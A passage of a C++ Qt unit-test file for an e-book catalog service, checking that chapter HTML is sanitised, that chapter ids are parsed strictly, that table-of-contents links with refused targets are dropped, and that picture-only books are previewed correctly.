                links << attribute.value().toString();
        }
    }
    QVERIFY2(!markup.hasError(), qPrintable(markup.errorString() + QLatin1Char('\n') + html));
    // "font" is not among the names allowed although its words must stay: an element can be
    // dropped while its content is kept.
    for (const QString &name : std::as_const(names))
        QVERIFY2(kept.contains(name), qPrintable(name));
    // Reduced to one of each and sorted, the names are compared as a whole, so an attribute that
    // should have stayed is noticed as much as one that should have gone. "style" and the event
    // handlers have to be missing.
    attributes.removeDuplicates();
    attributes.sort();
    QCOMPARE(attributes,
             (QStringList {QStringLiteral("alt"), QStringLiteral("class"), QStringLiteral("href"),
                           QStringLiteral("src")}));
    // A link may lead out to the web, since it is followed only when clicked. A picture on another
    // server would be fetched as soon as the page is shown, so of the three pictures only the one
    // inside the book is left.
    QCOMPARE(
        links,
        (QStringList {QStringLiteral("c1.xhtml#note"), QStringLiteral("https://example.org/about"),
                      QStringLiteral("images/cover.png")}));
    // The words of the page stay, those of frames and forms do not.
    const QString text = RemoteEpubPresentation::plainTextFromHtml(html);
    for (const QString &words :
         {QStringLiteral("Plain words stay."), QStringLiteral("Red words and emphasis stay."),
          QStringLiteral("After the frames.")})
        QVERIFY2(text.contains(words), qPrintable(text));
    // Each link keeps its words, whatever became of its address.
    QCOMPARE(text.section(QStringLiteral("Links:"), 1)
                 .section(QStringLiteral("Red"), 0, 0)
                 .remove(QLatin1Char(','))
                 .remove(QLatin1Char('.'))
                 .simplified(),
             QStringLiteral("case space tab newline named vb data inside web"));
    for (const QString &words :
         {QStringLiteral("Words of the frame"), QStringLiteral("Password"), QStringLiteral("Send"),
          QStringLiteral("Object"), QStringLiteral("drawn")})
        QVERIFY2(!text.contains(words), qPrintable(text));
}

void TestBackendCatalog::chaptersAreNamedByTheirPlace_data()
{
    // The "id" asked for, and the chapter shown (its place in the spine), or
    // -1 for none.
    QTest::addColumn<QString>("id");
    QTest::addColumn<int>("shown");
    // A null string stands for a request without "id"; the test leaves the parameter out then.
    QTest::newRow("none: the preview") << QString() << 0;
    QTest::newRow("first") << QStringLiteral("0") << 0;
    QTest::newRow("second") << QStringLiteral("1") << 1;
    QTest::newRow("last") << QStringLiteral("2") << 2;
    QTest::newRow("before the first") << QStringLiteral("-1") << -1;
    QTest::newRow("past the last") << QStringLiteral("3") << -1;
    // This is 2 to the power of 32. Cut down to 32 bits it would become 0 and wrongly show the
    // first chapter.
    QTest::newRow("far past the last") << QStringLiteral("4294967296") << -1;
    QTest::newRow("not a number") << QStringLiteral("first") << -1;
    // Integer parsers commonly accept a leading plus, so this row asks for plain digits only. The
    // sign arrives as a plus because get() encodes it.
    QTest::newRow("with a sign") << QStringLiteral("+1") << -1;
    QTest::newRow("with a fraction") << QStringLiteral("1.0") << -1;
}

void TestBackendCatalog::chaptersAreNamedByTheirPlace()
{
    QFETCH(QString, id);
    QFETCH(int, shown);
    QList<std::pair<QString, QString>> parameters {{QStringLiteral("b"), QStringLiteral("Three Parts")}};
    if (!id.isNull())
        parameters.append({QStringLiteral("id"), id});
    const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"), parameters);
    // An id that names no chapter is answered with 404 and not with the nearest chapter or the
    // preview.
    if (shown < 0) {
        QCOMPARE(chapter.status, 404);
        return;
    }
    QCOMPARE(chapter.status, 200);
    const QJsonObject json = QJsonDocument::fromJson(chapter.body).object();
    const QStringList markers {QStringLiteral("Part one opens"), QStringLiteral("Part two opens"),
                               QStringLiteral("Part three opens")};
    QVERIFY2(json.value(QStringLiteral("html")).toString().contains(markers.at(shown)),
             chapter.body.left(200).constData());
    // The id comes back as a string in the form it is asked for, also when none was given: the
    // preview then calls itself "0".
    QCOMPARE(json.value(QStringLiteral("id")).toString(), QString::number(shown));
    QCOMPARE(json.value(QStringLiteral("title")).toString(),
             QStringLiteral("Part %1 of Three Parts").arg(shown + 1));
    // At either end the neighbour must be present as JSON null, because a missing key reads as
    // undefined, which does not equal QJsonValue(). For place 1 the two are "0" and "2"; for place
    // 0 they are null and "1".
    QCOMPARE(json.value(QStringLiteral("prev_id")),
             shown > 0 ? QJsonValue(QString::number(shown - 1)) : QJsonValue());
    QCOMPARE(json.value(QStringLiteral("next_id")),
             shown < 2 ? QJsonValue(QString::number(shown + 1)) : QJsonValue());
}

void TestBackendCatalog::tableOfContentsKeepsOnlyThePreviewsLinks()
{
    const Get toc = get(m_network, m_base, QStringLiteral("/api/book/toc"),
                        {{QStringLiteral("b"), QStringLiteral("Hostile Contents")}});
    QCOMPARE(toc.status, 200);
    // Each entry's title with its target, "-" where it has none.
    QStringList entries;
    // A std::function, because the lambda calls itself by name for the children. Entries are
    // gathered parent first, so nested ones follow directly behind the entry that holds them.
    const std::function<void(const QJsonArray &)> collect = [&](const QJsonArray &nodes) {
        for (const QJsonValue &value : nodes) {
            const QJsonObject node = value.toObject();
            // The default "-" is returned whenever "href" is not a string, which covers both a
            // null and a missing one.
            entries << node.value(QStringLiteral("title")).toString() + QLatin1Char(' ')
                    + node.value(QStringLiteral("href")).toString(QStringLiteral("-"));
            // An entry without children gives an empty array here, which ends the descent.
            collect(node.value(QStringLiteral("children")).toArray());
        }
    };
    collect(QJsonDocument::fromJson(toc.body).array());
    // An entry whose target is refused keeps its title, and its children keep theirs: "Data" has
    // no target, while "Note" below it still leads to its place in the chapter.
    QCOMPARE(entries,
             (QStringList {QStringLiteral("Start c0.xhtml"), QStringLiteral("Script -"),
                           QStringLiteral("Case -"), QStringLiteral("Tab -"),
                           QStringLiteral("Space -"), QStringLiteral("Basic -"),
                           QStringLiteral("Data -"), QStringLiteral("Note c0.xhtml#note")}));
}

void TestBackendCatalog::pictureBookIsPreviewedAsPictures_data()
{
    // The chapter asked for: none (the book's preview) or one by its place.
    QTest::addColumn<QString>("id");
    // Null again means that no "id" is sent, which asks for the preview of the book.
    QTest::newRow("the preview") << QString();
    QTest::newRow("the second page") << QStringLiteral("1");
}

void TestBackendCatalog::pictureBookIsPreviewedAsPictures()
{
    // A book whose spine holds pictures has no text to preview: its card
    // and its chapters say that it is pictures and how many, for the
    // client to word, rather than its bytes read as text.
    QFETCH(QString, id);
    QJsonObject card;
    for (const QJsonValue &item : listedItems(m_network, m_base)) {
        if (item.toObject().value(QStringLiteral("title")) == QStringLiteral("Harbour Pictures"))
            card = item.toObject();
    }
    // Still empty if the book was not listed, so a missing card is reported as such and not as a
    // wrong count.
    QVERIFY(!card.isEmpty());
    // The fallback of -1 tells a missing number from a real 0, which matters most for the word
    // count, where 0 is the expected value.
    QCOMPARE(card.value(QStringLiteral("picture_count")).toInt(-1), 3);
    QCOMPARE(card.value(QStringLiteral("chapter_count")).toInt(-1), 3);
    QCOMPARE(card.value(QStringLiteral("word_count")).toInt(-1), 0);

    QList<std::pair<QString, QString>> parameters {
        {QStringLiteral("b"), QStringLiteral("Harbour Pictures")}};
    if (!id.isNull())
        parameters.append({QStringLiteral("id"), id});
    const Get chapter = get(m_network, m_base, QStringLiteral("/api/book/chapter"), parameters);
    QCOMPARE(chapter.status, 200);
    const QJsonObject json = QJsonDocument::fromJson(chapter.body).object();
    // A replacement character would show that picture bytes had been decoded as text. JSON can
    // carry it as an escape or as its three UTF-8 bytes, so the raw body is searched for both.
    QVERIFY2(!chapter.body.contains("\\ufffd") && !chapter.body.contains("\xEF\xBF\xBD"),
             chapter.body.left(200).constData());
    QCOMPARE(json.value(QStringLiteral("html")).toString(), QString());
    // Compared as a JSON value, so only a true boolean passes, not a number or a string.
    QCOMPARE(json.value(QStringLiteral("picture")), QJsonValue(true));
    QCOMPARE(json.value(QStringLiteral("picture_count")).toInt(-1), 3);
    // Without an id the service answers with the first picture, place "0"; otherwise it repeats
    // the place asked for.
    QCOMPARE(json.value(QStringLiteral("id")).toString(), id.isNull() ? QStringLiteral("0") : id);
}

// The tests need an event loop but no display, so the main function made here sets up a core
// application only. The class is declared in a source file, which is why its generated moc code is
// included after it.
QTEST_GUILESS_MAIN(TestBackendCatalog)
#include "tst_catalog.moc"
